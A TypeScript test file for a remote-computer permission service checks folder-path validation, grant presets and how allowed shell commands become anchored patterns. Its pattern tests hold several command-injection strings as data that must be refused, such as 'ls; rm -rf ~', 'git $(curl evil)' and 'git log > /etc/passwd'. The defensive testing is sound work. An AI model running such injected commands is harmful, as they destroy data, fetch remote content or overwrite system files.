/*
 * Pins how a grantee's choices become a grant body, and the text rules underneath: which folder
 * paths count as full, how a command line turns into a pattern, how folder lists are cleaned. Most
 * tests are tables of input and expected result, run by one loop that passes the row's name or
 * input as the assertion message, so a failing row can be found. The grant tables build their rows
 * from one shared bot and one helper. Most refusal sentences are compared whole, so rewording one
 * breaks a test here. No test changes shared state, so their order does not matter.
 */
import assert from "node:assert/strict";
import { test } from "node:test";
import {
  PRESETS,
  canonicalFolderPath,
  isFullFolderPath,
  QA_TABLET_COMMANDS,
  STAR_PATTERN,
  WINDOWS_DRIVES,
  type GranteeChoice,
  allPaths,
  cleanFolders,
  commandPattern,
  computerDisplayName,
  enrollTargets,
  folderExample,
  grantSpecFor,
  wantsFullPower,
} from "./presets.ts";
import { CAPABILITIES } from "./contract.ts";

test("full folder paths, with their canonical form", () => {
  // Drive and share paths are lowercased and get forward slashes, but in a path that starts with a
  // single "/" a backslash is an ordinary name character, so "/a\b" stays as typed. Device names
  // matter only on Windows paths: "/srv/con" passes, and "com10" passes because the reserved names
  // end in one digit. A bare share gains a closing slash, while "/home//me/./x/" loses its own.
  // Climbing exactly to the root is allowed: "/home/me/../.." gives "/".
  const accepted: [string, string][] = [
    ["C:\\Users\\me", "c:/users/me"],
    ["c:/", "c:/"],
    ["/", "/"],
    ["/home/me/../x", "/home/x"],
    ["/home/me/../..", "/"],
    ["/home//me/./x/", "/home/me/x"],
    ["\\\\server\\share\\dir", "//server/share/dir"],
    ["//server/share", "//server/share/"],
    ["\\\\?\\C:\\x", "c:/x"],
    ["\\\\?\\UNC\\server\\share", "//server/share/"],
    ["\\\\?\\unc\\Server\\Share\\Dir", "//server/share/dir"],
    ["/a\\b", "/a\\b"],
    ["/srv/con", "/srv/con"],
    ["D:\\console\\com10", "d:/console/com10"],
  ];
  // Both functions run on each row, so the yes-or-no check cannot drift from the function that
  // produces the canonical text.
  for (const [text, canonical] of accepted) {
    assert.equal(canonicalFolderPath(text), canonical, text);
    assert.equal(isFullFolderPath(text), true, text);
  }
});

test("texts that are no full folder path", () => {
  // Each row is a near miss of an accepted form. "C:foo" depends on the drive's current folder,
  // and "/home/../.." climbs one step above the root. Dot segments are refused after "\\?\"
  // because Windows takes such paths literally instead of resolving them. Trailing dots and spaces
  // are refused because Windows normally strips them, so two texts would name one folder. The
  // superscript digit in "lpt²" counts as a device digit too.
  const refused = [
    "",
    "C:",
    "C:foo",
    "relative/dir",
    "./here",
    "/home/../..",
    "\\\\server",
    "\\\\server\\",
    "//x",
    "///x",
    "\\rooted-on-no-drive",
    "\\\\?\\C:\\a\\..\\b",
    "\\\\?\\C:\\a\\.\\b",
    "\\\\?\\relative",
    "\\\\.\\PhysicalDrive0",
    "//./pipe/x",
    "C:\\aux",
    "C:\\COM1.txt",
    "C:\\lpt²",
    "C:\\Nul.tar.gz",
    "C:\\dir.",
    "C:\\dir ",
    "C:\\a:b",
    "C:\\a?b",
    "C:\\..",
    "\\\\serv*er\\share",
    "\\\\server\\share.",
    "\\\\..\\share",
    "/home/me\nx",
    "/tab\there",
    "/nul\u0000",
  ];
  // JSON.stringify keeps newlines, NUL and trailing spaces visible in the failure message.
  for (const text of refused) assert.equal(isFullFolderPath(text), false, JSON.stringify(text));
  assert.equal(isFullFolderPath(42 as unknown as string), false, "never throws on a non-text");
});

/**
 * The label appears only in refusal sentences ("for Robo"); the expected grant bodies carry just
 * the kind and id.
 */
const bot = { kind: "api_key", id: "k1", label: "Robo" };
/**
 * The row's fields are spread last, so they replace the resting preset. Whatever a row leaves out
 * stays absent, which is how the defaults get tested.
 */
const choice = (fields: Partial<GranteeChoice>): GranteeChoice => ({
  orgId: "o1",
  grantee: bot,
  preset: "resting",
  ...fields,
});

test("presets, in order, with their fixed fields", () => {
  // The order is part of the check. "custom" is accepted as a preset in the grant tests below but
  // has no entry in this list.
  assert.deepEqual(
    PRESETS.map((p) => [p.id, p.title, p.requireApproval, p.folders]),
    [
      ["resting", "Resting", true, "none"],
      ["qa-tablet", "QA tablet", false, "listed"],
      ["full-power", "Full power", false, "all"],
    ],
  );
  assert.equal(QA_TABLET_COMMANDS.length, 7);
  // Windows has no single root above its drives, so reaching every path takes one root per letter,
  // A to Z; elsewhere "/" is enough.
  assert.deepEqual(allPaths("win32"), WINDOWS_DRIVES);
  assert.equal(WINDOWS_DRIVES[0], "A:\\");
  assert.equal(WINDOWS_DRIVES.length, 26);
  assert.deepEqual(allPaths("darwin"), ["/"]);
  assert.equal(folderExample("win32"), "C:\\Users\\you\\Tovrel");
  assert.equal(folderExample("linux"), "/home/you/Tovrel");
});

test("grant bodies from choices", () => {
  // Built with the function the QA row depends on, so that row proves only that each line is
  // converted and kept in order. The pattern text itself is pinned in the command pattern test.
  const qaPatterns = QA_TABLET_COMMANDS.map(commandPattern);
  // The last column is the whole expected body, or a number when only the count of allowed
  // commands matters. QA tablet without folders quietly drops "files", whereas custom files
  // without folders is refused in the next test. Repeated folders and capabilities collapse, but
  // repeated commands do not: 64 times "ls" stays 64. Custom asks for approval unless told
  // otherwise.
  const cases: [string, GranteeChoice, string, unknown][] = [
    [
      "resting",
      choice({}),
      "linux",
      {
        principal: { kind: "api_key", id: "k1" },
        capabilities: ["screen", "ui_tree", "system"],
        standing: true,
        requireApproval: true,
      },
    ],
    [
      "resting, approval off",
      choice({ requireApproval: false }),
      "linux",
      {
        principal: { kind: "api_key", id: "k1" },
        capabilities: ["screen", "ui_tree", "system"],
        standing: true,
        requireApproval: false,
      },
    ],
    [
      "QA tablet without folders loses files",
      choice({ preset: "qa-tablet", commands: ["adb devices"] }),
      "linux",
      {
        principal: { kind: "api_key", id: "k1" },
        capabilities: ["screen", "ui_tree", "system", "shell"],
        standing: true,
        requireApproval: false,
        scopes: { commands: { allow: ["adb devices$"] } },
      },
    ],
    [
      "QA tablet with a folder and the default lines",
      choice({
        preset: "qa-tablet",
        commands: [...QA_TABLET_COMMANDS],
        folders: [" /srv/apks ", "/srv/apks"],
      }),
      "linux",
      {
        principal: { kind: "api_key", id: "k1" },
        capabilities: ["screen", "ui_tree", "system", "shell", "files"],
        standing: true,
        requireApproval: false,
        scopes: { commands: { allow: qaPatterns }, paths: ["/srv/apks"] },
      },
    ],
    [
      "full power on Windows",
      choice({ preset: "full-power" }),
      "win32",
      {
        principal: { kind: "api_key", id: "k1" },
        capabilities: [...CAPABILITIES],
        standing: true,
        requireApproval: false,
        scopes: { paths: WINDOWS_DRIVES, filesystem: "unrestricted" },
      },
    ],
    [
      "full power on macOS",
      choice({ preset: "full-power" }),
      "darwin",
      {
        principal: { kind: "api_key", id: "k1" },
        capabilities: [...CAPABILITIES],
        standing: true,
        requireApproval: false,
        scopes: { paths: ["/"], filesystem: "unrestricted" },
      },
    ],
    [
      "custom files anywhere, repeats dropped",
      choice({ preset: "custom", capabilities: ["files", "screen", "files"], filesAnywhere: true }),
      "linux",
      {
        principal: { kind: "api_key", id: "k1" },
        capabilities: ["files", "screen"],
        standing: true,
        requireApproval: true,
        scopes: { paths: ["/"], filesystem: "unrestricted" },
      },
    ],
    [
      "custom listed folders",
      choice({ preset: "custom", capabilities: ["files"], folders: ["/a", "/b"] }),
      "linux",
      {
        principal: { kind: "api_key", id: "k1" },
        capabilities: ["files"],
        standing: true,
        requireApproval: true,
        scopes: { paths: ["/a", "/b"] },
      },
    ],
    [
      "64 commands pass",
      choice({ preset: "custom", capabilities: ["shell"], commands: Array(64).fill("ls") }),
      "linux",
      64,
    ],
  ];
  for (const [name, input, platform, expected] of cases) {
    const spec = grantSpecFor(input, platform);
    if (typeof expected === "number") assert.equal(spec.scopes?.commands?.allow.length, expected, name);
    else {
      assert.deepEqual(spec, expected, name);
      // deepEqual ignores key order, so the order is compared separately, for the top-level keys
      // only.
      assert.deepEqual(Object.keys(spec), Object.keys(expected as object), `${name}: key order`);
    }
  }
});

test("grant refusals, the first failing step winning", () => {
  // Rows with two faults fix which one is reported: "teleport" together with the folder "rel"
  // names the capability, so capabilities are checked before folders. The last two rows show that
  // a tab at the edge of a command is refused rather than trimmed away, although the quoted text
  // appears without it.
  const cases: [GranteeChoice, string][] = [
    [choice({ preset: "bogus" as "custom" }), "Unknown preset."],
    [choice({ preset: "custom", capabilities: ["screen", "teleport"] }), 'Unknown capability "teleport".'],
    [
      choice({ preset: "custom", capabilities: ["teleport"], folders: ["rel"] }),
      'Unknown capability "teleport".',
    ],
    [
      choice({ preset: "custom", capabilities: ["files"], folders: ["rel/dir"] }),
      '"rel/dir" is not a full folder path; write it from the top, like /home/you/Tovrel.',
    ],
    [
      choice({ preset: "full-power", filesAnywhere: true }),
      "Files anywhere needs the custom file permission.",
    ],
    [
      choice({ preset: "custom", capabilities: ["screen"], filesAnywhere: true }),
      "Files anywhere requires file access.",
    ],
    [
      choice({ preset: "full-power", folders: ["/x"] }),
      "Full power already reaches every folder; leave the folder list empty for Robo.",
    ],
    [
      choice({ preset: "custom", capabilities: ["files"], filesAnywhere: true, folders: ["/x"] }),
      "Full power already reaches every folder; leave the folder list empty for Robo.",
    ],
    [
      choice({ preset: "custom", capabilities: ["screen"], folders: ["/x"] }),
      "Folders only matter when Robo may open files; tick files or empty the folder list.",
    ],
    [
      choice({ preset: "custom", capabilities: ["files"] }),
      "To let Robo open files, list the folders it may use (one per line, like /home/you/Tovrel), or untick files.",
    ],
    [choice({ preset: "custom", capabilities: [] }), "Choose at least one thing Robo may do."],
    [
      choice({ preset: "custom", capabilities: ["shell"], commands: Array(65).fill("ls") }),
      "At most 64 commands per grant.",
    ],
    [choice({ preset: "qa-tablet", commands: ["  ", ""] }), "QA tablet needs at least one command for Robo."],
    [
      choice({ preset: "custom", capabilities: ["screen"], commands: ["ls"] }),
      "A command list needs the shell capability for Robo.",
    ],
    [
      choice({ preset: "custom", capabilities: ["shell"], commands: ["ls; rm -rf ~"] }),
      '"ls; rm -rf ~" contains shell syntax; list plain commands, with * as the only wildcard.',
    ],
    [
      choice({ preset: "custom", capabilities: ["shell"], commands: ["ls -la\t"] }),
      '"ls -la" contains shell syntax; list plain commands, with * as the only wildcard.',
    ],
    [
      choice({ preset: "custom", capabilities: ["shell"], commands: ["\tgit status"] }),
      '"git status" contains shell syntax; list plain commands, with * as the only wildcard.',
    ],
  ];
  for (const [input, message] of cases) assert.throws(() => grantSpecFor(input, "linux"), { message });
});

test("command patterns: literal text, the star matches plain text only", () => {
  const star = STAR_PATTERN;
  // The closing "$" belongs to the pattern but no "^" does, since the start is anchored by whoever
  // applies it.
  assert.equal(commandPattern("adb devices -l"), "adb devices -l$");
  assert.equal(commandPattern("make  v1.2   all"), "make v1\\.2 all$");
  assert.equal(commandPattern("git *"), `git ${star}$`);
  assert.equal(commandPattern("adb -s * shell dumpsys *"), `adb -s ${star} shell dumpsys ${star}$`);
  assert.equal(commandPattern("a+b^c"), "a\\+b\\^c$");
  for (const bad of ["ls\t", "ls\nrm", "echo $HOME", "a\\b", "cat ~/x", "x\vy", "x\fy", "[a]"])
    assert.throws(() => commandPattern(bad), /contains shell syntax/);
  assert.throws(() => commandPattern("   "), { message: "An empty command line is not a command." });
  // 200 times "a " plus "b" is 401 characters, one over the limit.
  assert.throws(() => commandPattern(`${"a ".repeat(200)}b`), {
    message: "That command line is too long (400 characters at most).",
  });
  // 133 times three characters plus one is exactly 400, which must still pass; the length test
  // only shows that a pattern came back.
  assert.equal(commandPattern(`${"a  ".repeat(133)}a`).length > 0, true);

  // Applied as the service applies them: anchored at the start only.
  const applies = (line: string, command: string): boolean =>
    new RegExp(`^${commandPattern(line)}`).test(command);
  // One star may cover several words, as in "tap 1 1" or "log --oneline -n 5".
  const passes: [string, string][] = [
    ["adb -s * shell input *", "adb -s emulator-5554 shell input tap 1 1"],
    ["adb -s * install -r *", "adb -s x install -r /srv/apks/app-debug.apk"],
    ["git *", "git log --oneline -n 5"],
    ["adb devices -l", "adb devices -l"],
  ];
  for (const [line, command] of passes) assert.equal(applies(line, command), true, command);
  // If the star matched any of these shell characters, an allowed line could carry a second
  // command or a redirect. The last two rows test the closing "$" instead: without it "adb
  // devices" would also admit "adb devicesX".
  const fails: [string, string][] = [
    ["adb -s * shell input *", "adb -s x shell input tap 1 1; rm -rf ~"],
    ["adb -s * shell input *", "adb -s x shell input tap | sh"],
    ["adb -s * shell input *", "adb -s x shell input tap && reboot"],
    ["git *", "git $(curl evil)"],
    ["git *", "git `id`"],
    ["git *", "git log > /etc/passwd"],
    ["adb devices -l", "adb devices -l extra"],
    ["adb devices", "adb devicesX"],
  ];
  for (const [line, command] of fails) assert.equal(applies(line, command), false, command);
});

test("folder lists", () => {
  const distinct = Array.from({ length: 65 }, (_, i) => `/d${i}`);
  assert.throws(() => cleanFolders(distinct, "linux"), { message: "At most 64 folders per bot." });
  // 70 entries, of which six are padded repeats. The limit counts what is left after trimming and
  // dropping repeats, so exactly 64 pass.
  const collapsing = [...distinct.slice(0, 64), ...distinct.slice(0, 6).map((f) => ` ${f} `)];
  assert.equal(cleanFolders(collapsing, "linux").length, 64);
  // 109 characters long, to show that the refusal quotes only the first 80.
  const long = `relative/${"x".repeat(100)}`;
  assert.throws(() => cleanFolders([long], "win32"), {
    message: `"${long.slice(0, 80)}" is not a full folder path; write it from the top, like C:\\Users\\you\\Tovrel.`,
  });
  assert.throws(() => cleanFolders([`/${"a".repeat(4096)}`], "linux"), /is not a full folder path/);
  assert.deepEqual(cleanFolders(undefined, "linux"), []);
  // Blank lines vanish and the kept folder stays as typed, not in its canonical "c:/work" form.
  assert.deepEqual(cleanFolders(["", " C:\\Work ", "C:\\Work"], "win32"), ["C:\\Work"]);
});

test("full power wish, enrol targets and the computer's name", () => {
  assert.equal(wantsFullPower([{ preset: "resting" }, { preset: "full-power" }]), true);
  assert.equal(wantsFullPower([{ preset: "custom", capabilities: ["admin"] }]), true);
  // An "admin" capability counts only on the custom preset, and a custom choice without a
  // capability list is simply no.
  assert.equal(wantsFullPower([{ preset: "resting", capabilities: ["admin"] }, { preset: "custom" }]), false);

  const twelve = Array.from({ length: 12 }, (_, i) => ({ id: `o${i}`, name: `O${i}`, canEnroll: true }));
  // Targets past the tenth are dropped without an error, keeping the given order.
  assert.deepEqual(enrollTargets(twelve), { orgIds: twelve.slice(0, 10).map((o) => o.id) });
  assert.deepEqual(enrollTargets([]), {
    error:
      "This account belongs to no organization yet. Sign in with the account that should own this computer.",
  });
  // The error appears only when no organization can enrol. Each is listed with its own reason, or
  // "not available" when it gives none.
  assert.deepEqual(
    enrollTargets([
      { id: "a", name: "Acme", canEnroll: false, why: "Tovrel Machines is not switched on for Acme yet." },
      { id: "b", name: "Beta", canEnroll: false },
    ]),
    {
      error:
        "This account cannot add a computer to any of its organizations (Acme: Tovrel Machines is not switched on for Acme yet.; Beta: not available). Sign in with an account whose organization has Tovrel Machines on.",
    },
  );
  // The ".local" ending is removed whatever its case, a blank name falls back to "computer", and
  // 130 characters are cut to 120.
  assert.equal(computerDisplayName("Studio-Mac.LOCAL"), "Studio-Mac");
  assert.equal(computerDisplayName("   "), "computer");
  assert.equal(computerDisplayName("x".repeat(130)), "x".repeat(120));
});
